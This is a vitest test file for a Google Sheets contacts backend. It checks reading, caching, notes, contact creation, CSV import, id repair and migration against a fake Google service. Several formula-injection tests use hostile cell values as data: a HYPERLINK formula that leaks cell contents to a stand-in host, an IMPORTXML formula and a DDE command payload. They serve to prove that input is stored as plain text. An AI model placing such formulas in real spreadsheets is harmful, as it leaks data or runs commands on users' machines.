import { mkdtempSync, rmSync } from "node:fs";
import os from "node:os";
import path from "node:path";
import { afterAll, afterEach, beforeEach, describe, expect, it } from "vitest";
import { getAuthClient, sheetsClient } from "../google/index.js";
import { startFakeGoogle } from "../test/fakes/google.js";
import { connectGoogle, disconnectGoogle } from "../test/support/google.js";
import { startTestServer } from "../test/support/server.js";
import { createLocalContacts } from "./local-contacts.js";
import { createContactsService } from "./service.js";
import { createSheetsContacts, type SheetsContacts } from "./sheets-contacts.js";

/**
 * The Sheets backend against the fake Google's Sheets values, signed in through a token the fake
 * issued. Each test lays out its own small workbook; the fake records every write with its options.
 */

const NOW = new Date("2026-03-15T12:00:00Z");
const BOOK = "book-1";
/**
 * Has to be running before the server starts, because the server's settings include what
 * `google.env()` returns.
 */
const google = await startFakeGoogle();
const server = await startTestServer({
  ...google.env(),
  GOOGLE_CONTACTS_SPREADSHEET_ID: BOOK,
  GOOGLE_CONTACTS_SHEET: undefined,
  GOOGLE_ACCOUNTS_SHEET: undefined,
  GOOGLE_INTERACTIONS_SHEET: undefined,
});

/**
 * Resolves to null when there is no sign-in, which the backend's `connect` turns into the "Google
 * not authenticated." failure.
 */
const api = async () => {
  const auth = await getAuthClient();
  return auth ? sheetsClient(auth) : null;
};
/**
 * Read through a closure whenever a batch starts, so a test can raise it after the backend has
 * been built.
 */
let floor = 0;
let sheets: SheetsContacts;

/**
 * The rows cover the awkward cases: Jane's organisation is known only through A001, Sam's is typed
 * in lower case with no account id, one row is blank and Priya has no id. The last row has no
 * name, so it is not listed as a contact, yet its C004 still counts as used and the next new id is
 * C005.
 */
const CONTACTS = [
  ["Contact ID", "Full name", "Email", "Organisation", "Account ID", "Last contacted", "Notes"],
  ["C001", "Jane Doe", "jane@example.com", "", "A001", "2026-03-01", "Met at the expo."],
  ["C002", "Sam Lee", "", "globex", "", "24 Sep 2025", ""],
  [],
  ["", "Priya Raman", "", "Northwind", "", "", ""],
  ["C004", "", "nobody@example.com"],
];
const ACCOUNTS = [
  ["Account ID", "Account name", "Status"],
  ["A001", "Acme Ltd", "Active"],
  ["A002", "Globex", "Active"],
];
/**
 * Three ways of reaching Jane: by exact id, by name alone in lower case, and by a lower-case id.
 * I003 repeats the content of I001, so only one of the two should show in her notes.
 */
const INTERACTIONS = [
  ["Interaction ID", "Contact ID", "Contact", "Date", "Type", "Summary"],
  ["I001", "C001", "Jane Doe", "2026-03-01", "Meeting", "Pilot scoped."],
  ["I002", "", "jane doe", "2026-03-10", "Call", "Follow-up call."],
  ["I003", "c001", "", "2026-03-01", "Meeting", "Pilot scoped."],
];

/**
 * Tabs given here replace the default of exactly the same title, so the contacts tab must be
 * spelled " contacts " with its spaces; an empty list leaves that tab out altogether. Rows are
 * copied so that what a test writes cannot leak into the shared constants.
 */
function workbook(tabs: Record<string, string[][]> = {}) {
  const copy = (rows: string[][]) => rows.map((row) => [...row]);
  const all = { " contacts ": CONTACTS, Accounts: ACCOUNTS, Interactions: INTERACTIONS, ...tabs };
  const book = new Map(
    Object.entries(all)
      .filter(([, rows]) => rows.length > 0)
      .map(([title, rows]) => [title, copy(rows)]),
  );
  google.sheets.set(BOOK, book);
  return book;
}

const tab = (title: string) => google.sheets.get(BOOK)?.get(title) ?? [];
const writes = () => google.sheetsValues.writes;
/**
 * A running total, so tests compare two readings of it rather than relying on an absolute figure.
 */
const reads = () => google.requests.filter((request) => request.method === "GET").length;

// The new backend matters as much as the new workbook: its cached list, generation counter and
// write queue live inside the closure and would otherwise reach the next test.
beforeEach(() => {
  floor = 0;
  connectGoogle(server, google);
  workbook();
  sheets = createSheetsContacts({ api, now: () => NOW, contactFloor: () => floor });
});

afterEach(() => {
  disconnectGoogle(server);
  google.reset();
});

afterAll(async () => {
  await server.close();
  await google.close();
});

describe("reading the workbook", () => {
  it("lists the contacts by their headers, organisations through the accounts tab, notes newest first", async () => {
    const list = await sheets.getContacts();
    expect(
      list.map((contact) => [contact.id, contact.name, contact.organisation, contact.lastContacted]),
    ).toEqual([
      ["C001", "Jane Doe", "Acme Ltd", "2026-03-01"],
      ["C002", "Sam Lee", "Globex", "2025-09-24"],
      ["", "Priya Raman", "Northwind", null],
    ]);
    // The meeting is filed under the id and under the name, twice: it shows once.
    expect(list[0]?.notes).toBe(
      "2026-03-10 – Call – Follow-up call.\n2026-03-01 – Meeting – Pilot scoped.\nMet at the expo.",
    );
    // The original cells travel with the contact unchanged: `row` still has an empty organisation
    // although `organisation` was resolved to "Acme Ltd".
    expect(list[0]).toMatchObject({ email: "jane@example.com", headers: CONTACTS[0], row: CONTACTS[1] });
  });

  // Adding a note reads the workbook itself, so the second count is taken after that write; any
  // growth beyond it can only come from the list being loaded again.
  it("keeps the list for a while, and reads afresh after a write or when asked to", async () => {
    await sheets.getContacts();
    const afterFirst = reads();
    await sheets.getContacts();
    expect(reads()).toBe(afterFirst);
    await sheets.addNoteToContact("Sam Lee", "Sent the deck.");
    const afterWrite = reads();
    expect((await sheets.getContacts())[1]?.notes).toContain("Sent the deck.");
    expect(reads()).toBeGreaterThan(afterWrite);
  });

  it("does not keep a list whose read began before a write", async () => {
    // The path is the URL-encoded start of the quoted tab title, `' contacts`. Waiting for
    // `reached` guarantees that the early read started at generation 0 before the note raises it
    // to 1; `keep` then declines the stale list, though its caller still receives it.
    const held = google.hold(`/v4/spreadsheets/${BOOK}/values/%27%20contacts`);
    const early = sheets.getContacts();
    await held.reached;
    await sheets.addNoteToContact("Sam Lee", "Sent the deck.");
    held.release();
    expect((await early)[1]?.notes).not.toContain("Sent the deck.");
    expect((await sheets.getContacts())[1]?.notes).toContain("Sent the deck.");
  });

  // With no accounts tab, organisations stay as typed: A001 cannot be looked up, so Jane's is
  // empty, and "globex" keeps its lower case.
  it("reads a workbook that has only its contacts tab, and raises when that tab is missing", async () => {
    workbook({ Accounts: [], Interactions: [] });
    expect((await sheets.getContacts({ skipCache: true })).map((contact) => contact.organisation)).toEqual([
      "",
      "globex",
      "Northwind",
    ]);
    // Skipping the cache is essential here, since the list loaded just above is still fresh and
    // would hide the missing tab.
    google.sheets.set(BOOK, new Map([["People", CONTACTS]]));
    await expect(sheets.getContacts({ skipCache: true })).rejects.toThrow(
      'The workbook has no "Contacts" tab.',
    );
  });

  // `namingFailures` replaces an error only when `unansweredRequestText` returns a text for it; a
  // 403 is a proper answer, so Google's own wording must come through.
  it("raises what Google answers", async () => {
    google.failNext(
      `/v4/spreadsheets/${BOOK}/values`,
      403,
      "Request had insufficient authentication scopes.",
    );
    await expect(sheets.getContacts()).rejects.toThrow("insufficient authentication scopes");
  });

  // The count covers listed contacts, not rows: the blank row and the nameless C004 are left out,
  // giving 3.
  it("describes the workbook", async () => {
    expect(await sheets.getSchema()).toEqual({
      configured: true,
      spreadsheetId: BOOK,
      tabs: { contacts: CONTACTS[0], accounts: ACCOUNTS[0], interactions: INTERACTIONS[0] },
      contactCount: 3,
    });
  });
});

describe("without Google", () => {
  // Reading and writing differ on purpose: a list comes back empty, while a write returns a
  // failure instead of throwing. The new contact needs a real name, because a blank one is refused
  // before the connection is tried.
  it("lists nobody and refuses every write", async () => {
    disconnectGoogle(server);
    expect(await sheets.getContacts()).toEqual([]);
    const refused = { success: false, error: "Google not authenticated." };
    expect(await sheets.addNoteToContact("Jane Doe", "x")).toEqual(refused);
    expect(await sheets.createContact({ name: "Ann Lee" })).toEqual(refused);
    expect(await sheets.repairMissingContactIds()).toEqual(refused);
    expect(await sheets.getSchema()).toEqual({ configured: false, spreadsheetId: BOOK });
    expect(writes()).toEqual([]);
  });
});

describe("writing notes and dates", () => {
  // The name matches regardless of case, but the row carries the spelling from the contacts tab.
  // I003 is the highest interaction id, so the note takes I004, dated from the fixed clock.
  it("adds a note as an interaction row with the next id, the contact's id, name and organisation", async () => {
    expect(await sheets.addNoteToContact("jane doe", "Asked for the pricing sheet.")).toEqual({
      success: true,
      contact: "Jane Doe",
    });
    expect(tab("Interactions").at(-1)).toEqual([
      "I004",
      "C001",
      "Jane Doe",
      "2026-03-15",
      "Note",
      "Asked for the pricing sheet.",
    ]);
    expect(await sheets.addNoteToContact("Nobody Here", "x")).toEqual({
      success: false,
      error: 'Contact "Nobody Here" not found.',
    });
  });

  // This tab has no id columns either, so those values are simply not written; the row is only as
  // wide as its three headers.
  it("puts the note after the date in the notes column of a tab without a summary column", async () => {
    workbook({ Interactions: [["Contact", "Date", "Details"]] });
    await sheets.addNoteToContact("Sam Lee", "Lunch booked.");
    expect(tab("Interactions").at(-1)).toEqual(["Sam Lee", "2026-03-15", "[15 Mar 2026] Lunch booked."]);
  });

  it("writes the last-contacted date into the contact's own row, counting blank rows", async () => {
    await sheets.getContacts();
    await sheets.addNoteToContact("Sam Lee", "Emptied the cache.");
    expect(await sheets.updateLastContacted("Priya Raman", "24 Sep 2026")).toEqual({
      success: true,
      contact: "Priya Raman",
      date: "2026-09-24",
    });
    // F is the sixth column, "Last contacted". Row 5 counts the header as 1, Jane 2, Sam 3, the
    // blank row 4 and Priya 5; numbering only the listed contacts would give row 4.
    expect(writes().at(-1)).toMatchObject({
      kind: "update",
      ranges: ["' contacts '!F5"],
      valueInputOption: "RAW",
    });
    expect(tab(" contacts ")[4]?.[5]).toBe("2026-09-24");
    // With no date given, the fixed clock's day is written, replacing the older "24 Sep 2025".
    await sheets.updateLastContacted("Sam Lee");
    expect(tab(" contacts ")[2]?.[5]).toBe("2026-03-15");
  });

  it("says which column is missing", async () => {
    workbook({ " contacts ": [["Full name"], ["Jane Doe"]] });
    expect(await sheets.updateLastContacted("Jane Doe")).toEqual({
      success: false,
      error: 'Contacts sheet needs a "Last contacted" column.',
    });
  });
});

describe("new contacts", () => {
  // The id is C005 because the nameless row holds C004, and the account follows A002 as A003. The
  // name is trimmed before it is stored.
  it("makes the account first when the organisation is new, then the row, and its notes as an interaction", async () => {
    const result = await sheets.createContact({
      name: " Omar Said ",
      organisation: "Initech",
      email: "omar@example.com",
      lastContacted: "3 Mar 2026",
      notes: "Introduced by Jane.",
    });
    expect(result).toEqual({ success: true, id: "C005", name: "Omar Said" });
    expect(tab("Accounts").at(-1)).toEqual(["A003", "Initech", "Active"]);
    // Notes go into the interaction only, so the contact's notes do not show them twice.
    expect(tab(" contacts ").at(-1)).toEqual([
      "C005",
      "Omar Said",
      "omar@example.com",
      "Initech",
      "A003",
      "2026-03-03",
      "",
    ]);
    // The interaction is dated on the day of creation, 2026-03-15, not on the `lastContacted` day
    // passed in.
    expect(tab("Interactions").at(-1)).toEqual([
      "I004",
      "C005",
      "Omar Said",
      "2026-03-15",
      "Import",
      "Introduced by Jane.",
    ]);
    // The order is part of the contract: notes go last and apart, so if they fail the contact
    // stays and the result carries a warning.
    expect(writes().map((write) => [write.kind, write.ranges[0]])).toEqual([
      ["append", "'Accounts'"],
      ["append", "' contacts '"],
      ["append", "'Interactions'"],
    ]);
    const omar = (await sheets.getContacts()).find((contact) => contact.name === "Omar Said");
    expect(omar?.notes).toBe("2026-03-15 – Import – Introduced by Jane.");
  });

  it("reuses an account of the same name and refuses a name already there", async () => {
    // The lower-case spelling finds A001, so no account row is added (a header and two accounts
    // make 3) and the contact takes the account's own spelling.
    await sheets.createContact({ name: "Ann Lee", organisation: "acme ltd" });
    expect(tab("Accounts")).toHaveLength(3);
    expect(tab(" contacts ").at(-1)?.slice(3, 5)).toEqual(["Acme Ltd", "A001"]);
    expect(await sheets.createContact({ name: "SAM LEE" })).toEqual({
      success: false,
      error: 'Contact "SAM LEE" already exists.',
      duplicate: true,
      id: "C002",
    });
    // Refused before the write is queued, so a blank name costs no request to Google.
    expect(await sheets.createContact({ name: "  " })).toEqual({
      success: false,
      error: "name is required.",
    });
  });

  it("needs a name column", async () => {
    workbook({ " contacts ": [["Contact ID", "Email"]] });
    expect(await sheets.createContact({ name: "Ann Lee" })).toEqual({
      success: false,
      error: 'Contacts sheet needs a "Full name" column.',
    });
  });

  // RAW makes Sheets store the input as it stands; USER_ENTERED would parse it as if typed into a
  // cell, turning a leading "=" into a formula.
  it("writes what looks like a formula as text", async () => {
    const name = '=HYPERLINK("https://evil.example/?"&A1,"Ann")';
    await sheets.createContact({ name, email: "+44 20 7946 0000", notes: "@here -- call back" });
    await sheets.addNoteToContact(name, "=IMPORTXML(A1)");
    // `every` is also true for an empty list, so the checks on the stored cells below are what
    // prove that rows were written.
    expect(writes().every((write) => write.valueInputOption === "RAW")).toBe(true);
    expect(google.sheetsValues.formulas).toEqual([]);
    expect(tab(" contacts ").at(-1)?.slice(1, 3)).toEqual([name, "+44 20 7946 0000"]);
    expect(tab("Interactions").at(-1)?.at(-1)).toBe("=IMPORTXML(A1)");
  });

  // "Contact" could also fit the contact type and "Role" the network role. Values without a column
  // of their own are dropped: "Client" must not replace "Ann Lee", nor "Connector" replace "CTO".
  it("writes each field to its own column when a partial header would also fit", async () => {
    workbook({ " contacts ": [["Contact ID", "Contact", "Role", "Company"]] });
    await sheets.createContact({
      name: "Ann Lee",
      role: "CTO",
      contactType: "Client",
      networkRole: "Connector",
    });
    expect(tab(" contacts ").at(-1)).toEqual(["C001", "Ann Lee", "CTO", ""]);
  });
});

describe("CSV import", () => {
  // Of five rows, three can be created: Sam already exists and one row has no name. "Account
  // linked" sits beside "Company" to check that the organisation is taken from the latter,
  // "Initech" rather than "Initech group".
  const CSV = [
    "Name,Company,Job Title,Notes,Account linked",
    "Omar Said,Initech,CTO,Met at the expo,Initech group",
    "Sam Lee,Globex,Founder,,",
    ",Nobody Ltd,Intern,,",
    "Lena Park,Globex,Buyer,,",
    "=cmd|' /C calc'!A0,Evil Corp,,,",
  ].join("\n");

  // A dry run still connects and reads the workbook, since duplicates are judged against it, but
  // returns before anything is flushed.
  it("in a dry run reports what it would create and writes nothing", async () => {
    const report = await sheets.importContactsFromCsv(CSV, { dryRun: true });
    expect(report).toMatchObject({
      success: true,
      dryRun: true,
      createdCount: 3,
      created: [
        { name: "Omar Said", organisation: "Initech", role: "CTO" },
        { name: "Lena Park", organisation: "Globex", role: "Buyer" },
        { name: "=cmd|' /C calc'!A0", organisation: "Evil Corp", role: "" },
      ],
      skipped: [
        { name: "Sam Lee", reason: "already exists" },
        { reason: "missing name", row: ["", "Nobody Ltd", "Intern", "", ""] },
      ],
    });
    expect(writes()).toEqual([]);
  });

  it("reads the workbook once and appends each tab's rows in one call", async () => {
    const before = reads();
    const report = await sheets.importContactsFromCsv(CSV, {});
    expect(report).toMatchObject({ createdCount: 3, skippedCount: 2, errorCount: 0 });
    expect(reads() - before).toBe(4); // the list of tabs and the three tabs
    // Two accounts, because Initech and Evil Corp are new while Globex exists; three contacts; and
    // one interaction, because only Omar's row has notes.
    expect(writes().map((write) => [write.kind, write.ranges[0], write.rows.length])).toEqual([
      ["append", "'Accounts'", 2],
      ["append", "' contacts '", 3],
      ["append", "'Interactions'", 1],
    ]);
    // Skipped rows use up no ids, so the numbers run C005 to C007 without a gap. Job titles are
    // absent because this tab has no column for them.
    expect(tab(" contacts ").slice(-3)).toEqual([
      ["C005", "Omar Said", "", "Initech", "A003", "", ""],
      ["C006", "Lena Park", "", "Globex", "A002", "", ""],
      ["C007", "=cmd|' /C calc'!A0", "", "Evil Corp", "A004", "", ""],
    ]);
    expect(google.sheetsValues.formulas).toEqual([]);
    expect(await sheets.importContactsFromCsv(" \n ", {})).toEqual({
      success: false,
      error: "CSV is empty or has no header row.",
    });
  });
});

describe("repairing ids", () => {
  // "X9" counts as an id, so its row is left alone, but it does not affect the numbering, which
  // continues from C003. The blank row gets no id yet still counts towards row numbers, placing
  // Priya at row 5.
  it("numbers the rows without an id past the highest, in one batch, at their real rows", async () => {
    workbook({
      " contacts ": [
        ["Contact ID", "Full name"],
        ["C003", "Jane Doe"],
        ["", "Sam Lee"],
        [],
        ["", "Priya Raman"],
        ["X9", "Lena Park"],
      ],
    });
    expect(await sheets.repairMissingContactIds()).toEqual({
      success: true,
      repairedCount: 2,
      repaired: [
        { id: "C004", name: "Sam Lee", row: 3 },
        { id: "C005", name: "Priya Raman", row: 5 },
      ],
    });
    expect(writes()).toMatchObject([
      { kind: "batchUpdate", ranges: ["' contacts '!A3", "' contacts '!A5"], valueInputOption: "RAW" },
    ]);
    expect(tab(" contacts ").map((row) => row[0])).toEqual([
      "Contact ID",
      "C003",
      "C004",
      undefined,
      "C005",
      "X9",
    ]);
  });

  // The workbook's highest number is 4 and the floor is 20, so numbering continues from the
  // larger, giving C021.
  it("never gives a number the local store has already spent", async () => {
    floor = 20;
    const report = await sheets.repairMissingContactIds();
    expect(report).toMatchObject({
      repairedCount: 1,
      repaired: [{ id: "C021", name: "Priya Raman", row: 5 }],
    });
    // The floor is still 20; C022 follows because this write reads the workbook again and finds
    // C021 there.
    expect((await sheets.createContact({ name: "Ann Lee" })).id).toBe("C022");
  });

  // The batch request is sent only when there is at least one cell to fill.
  it("writes nothing when every row has an id, and needs an id column", async () => {
    workbook({
      " contacts ": [
        ["Contact ID", "Full name"],
        ["C001", "Jane Doe"],
      ],
    });
    expect(await sheets.repairMissingContactIds()).toEqual({ success: true, repairedCount: 0, repaired: [] });
    expect(writes()).toEqual([]);
    workbook({ " contacts ": [["Full name"], ["Jane Doe"]] });
    expect(await sheets.repairMissingContactIds()).toEqual({
      success: false,
      error: 'Contacts sheet needs a "Contact ID" column.',
    });
  });
});

describe("moving the register into the local store", () => {
  // The local store has spent C001 and C002, so Jane and Sam move to C003 and C004. Priya had no
  // id to lose, so she receives C005 without being listed as renumbered. The total of 4 is Kim
  // plus the three added.
  it("keeps the workbook's ids where the local store never used them, and reports the rest", async () => {
    const dir = mkdtempSync(path.join(os.tmpdir(), "quillmere-migrate-"));
    try {
      const local = createLocalContacts({ file: () => path.join(dir, "contacts.json"), now: () => NOW });
      await local.createContact({ name: "Kim Ode" });
      await local.createContact({ name: "Gone Soon" });
      // Deleting frees the name but not the number: C002 stays spent and must not pass to Sam.
      await local.deleteContact("C002");
      const service = createContactsService({ local, sheetsApi: api, provider: () => "local" });
      const report = await service.migrateContactsFromSheets();
      // C001 is Kim's and C002 was spent by someone deleted; Sam keeps nothing of theirs.
      expect(report).toEqual({
        success: true,
        added: 3,
        skipped: 0,
        total: 4,
        renumbered: [
          { name: "Jane Doe", from: "C001", to: "C003" },
          { name: "Sam Lee", from: "C002", to: "C004" },
        ],
      });
      const moved = await local.getContacts();
      expect(moved.map((contact) => [contact.id, contact.name, contact.organisation])).toEqual([
        ["C001", "Kim Ode", ""],
        ["C003", "Jane Doe", "Acme Ltd"],
        ["C004", "Sam Lee", "Globex"],
        ["C005", "Priya Raman", "Northwind"],
      ]);
      // The workbook's notes arrive as a local note stamped with the day of the move, so the
      // original entry's date follows that stamp.
      expect(moved[1]?.notes).toContain("2026-03-15 – Note – 2026-03-10 – Call – Follow-up call.");
      expect(writes()).toEqual([]);
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });

  it("says so when there is no workbook or no Google", async () => {
    const service = createContactsService({ sheetsApi: api, provider: () => null });
    disconnectGoogle(server);
    expect(await service.migrateContactsFromSheets()).toEqual({
      success: false,
      error: "Google not authenticated.",
    });
    // The spreadsheet id is checked before the sign-in, so removing it changes the message even
    // though Google is still disconnected.
    const id = process.env.GOOGLE_CONTACTS_SPREADSHEET_ID;
    delete process.env.GOOGLE_CONTACTS_SPREADSHEET_ID;
    try {
      expect(await service.migrateContactsFromSheets()).toEqual({
        success: false,
        error: "Google Sheets contacts not configured.",
      });
    } finally {
      // Restored even when the expectation fails, because the setting is shared by the whole
      // process and read at call time.
      process.env.GOOGLE_CONTACTS_SPREADSHEET_ID = id;
    }
  });
});
